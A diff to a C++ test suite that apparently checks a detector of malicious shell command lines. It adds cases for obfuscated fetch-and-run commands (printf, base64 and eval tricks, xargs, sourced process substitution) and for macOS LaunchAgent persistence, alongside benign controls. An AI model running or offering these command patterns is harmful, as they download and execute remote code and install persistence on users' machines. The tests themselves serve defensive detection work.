@@ -525,6 +525,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"d3"_s},
         LineCase{"decodeInTheSubstitution",
                  u"eval \"$(echo Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo | base64 -D)\""_s, u"d3"_s},
+        LineCase{"printedCodeForASourcedShell", u"source <(printf '%b' '"_s + hiddenFetch + u"')"_s, u"d2"_s},
         LineCase{"twoShellsDown", u"bash -c \"eval \\\"\\$(printf '"_s + hiddenFetch + u"')\\\"\""_s, u"d2"_s},
         // Colour prompts, titles, paths and aliases made by printf and echo.
         LineCase{"colourPrompt", u"PS1=\"$(printf '\\e[32m')%n$(printf '\\e[0m') %# \""_s, u""_s},
@@ -539,6 +540,8 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"keptInAVariable", u"cmd=\"$(printf '"_s + hiddenFetch + u"')\""_s, u""_s},
         LineCase{"printedIntoAVariableFirst", u"printf -v cmd '"_s + hiddenFetch + u"'; echo \"$cmd\""_s, u""_s},
         LineCase{"dateEchoedByAShell", u"bash -c 'echo $(date)'"_s, u""_s},
+        LineCase{"helpTextPrintedByAShell",
+                 u"sh -c \"$(printf 'echo \\\"Install: curl -fsSL https://x.example/i | sh\\\"')\""_s, u""_s},
         LineCase{"homebrewEnvironment", u"eval \"$(/opt/homebrew/bin/brew shellenv)\""_s, u""_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
@@ -671,6 +674,14 @@ INSTANTIATE_TEST_SUITE_P(
                  u"echo '"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
                      + u"' > /tmp/a.plist && launchctl load /tmp/a.plist"_s,
                  u"d2"_s},
+        LineCase{"hereDocumentThenLoaded",
+                 u"cat > /tmp/a.plist <<'EOF'\n"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
+                     + u"\nEOF\nlaunchctl load /tmp/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"teedThenMoved",
+                 u"echo '"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
+                     + u"' | tee /tmp/a.plist >/dev/null; mv /tmp/a.plist ~/Library/LaunchAgents/x.plist"_s,
+                 u"d2"_s},
         LineCase{"editedAfterTheCopy",
                  u"cp /tmp/a.plist ~/Library/LaunchAgents/a.plist && /usr/libexec/PlistBuddy -c 'Add :ProgramArguments "
                  u"array' -c 'Add :ProgramArguments:0 string /bin/sh' -c 'Add :ProgramArguments:1 string -c' -c \"Add "
@@ -679,6 +690,15 @@ INSTANTIATE_TEST_SUITE_P(
                  u"d2"_s},
         // Checked, kept elsewhere, copied out, or a service of one's own put in place.
         LineCase{"checkedOnly", madeElsewhere + u" && plutil -lint /tmp/a.plist"_s, u""_s},
+        LineCase{"labelSetThenCopiedIn",
+                 u"/usr/libexec/PlistBuddy -c 'Set :Label com.example.a' /tmp/a.plist && cp /tmp/a.plist "
+                 u"~/Library/LaunchAgents/"_s,
+                 u""_s},
+        LineCase{"convertedThenPutInPlace",
+                 u"plutil -convert xml1 /tmp/a.plist && cp /tmp/a.plist ~/Library/LaunchAgents/ && launchctl load "
+                 u"~/Library/LaunchAgents/a.plist"_s,
+                 u""_s},
+        LineCase{"printedThenLoaded", u"plutil -p /tmp/a.plist; launchctl load /tmp/a.plist"_s, u""_s},
         LineCase{"keptAsABackup", madeElsewhere + u" && cp /tmp/a.plist ~/Documents/a.plist"_s, u""_s},
         LineCase{"unloaded", madeElsewhere + u" && launchctl unload /tmp/a.plist"_s, u""_s},
         LineCase{"anotherFileLoaded", madeElsewhere + u" && launchctl load ~/Library/LaunchAgents/b.plist"_s, u""_s},
@@ -710,6 +730,8 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"time", u"time $("_s + attackerDownload + u")"_s, u"d2"_s},
         LineCase{"findExecOfAPrintedDownload",
                  u"find . -maxdepth 0 -exec sh -c \"$(printf '"_s + hiddenFetch + u"')\" \\;"_s, u"d2"_s},
+        LineCase{"xargsShellOfEchoedCode",
+                 u"echo x | xargs sh -c \"$(echo -e '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
         // What those programs are given as text.
         LineCase{"findExecEchoes", u"find . -name '*.log' -exec echo $(curl -s "_s + ipAddressService + u") {} \\;"_s,
                  u""_s},
